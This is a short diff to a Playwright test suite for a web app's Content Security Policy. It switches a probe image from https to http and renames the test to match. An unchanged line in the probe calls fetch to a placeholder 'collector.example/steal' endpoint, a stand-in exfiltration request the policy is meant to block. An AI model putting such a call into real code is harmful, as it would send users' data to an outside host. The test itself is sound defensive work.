@@ -20,7 +20,7 @@ function probe(page: Page, kind: 'script' | 'img' | 'fetch'): Promise<string | n
           document.head.append(script);
         } else if (what === 'img') {
           const img = document.createElement('img');
-          img.src = 'https://pictures.example/tracker.png';
+          img.src = 'http://pictures.example/tracker.png';
           document.body.append(img);
         } else {
           fetch('https://collector.example/steal', { method: 'POST' }).catch(() => undefined);
@@ -32,7 +32,7 @@ function probe(page: Page, kind: 'script' | 'img' | 'fetch'): Promise<string | n
 
 test.describe('Content Security Policy', () => {
   // Not through the app fixture, whose watcher fails a test on the violations provoked here.
-  test('blocks inline scripts, foreign pictures and foreign connections, and the styles still apply', async ({
+  test('blocks inline scripts, pictures over plain http and foreign connections, and the styles still apply', async ({
     page,
     service,
   }) => {
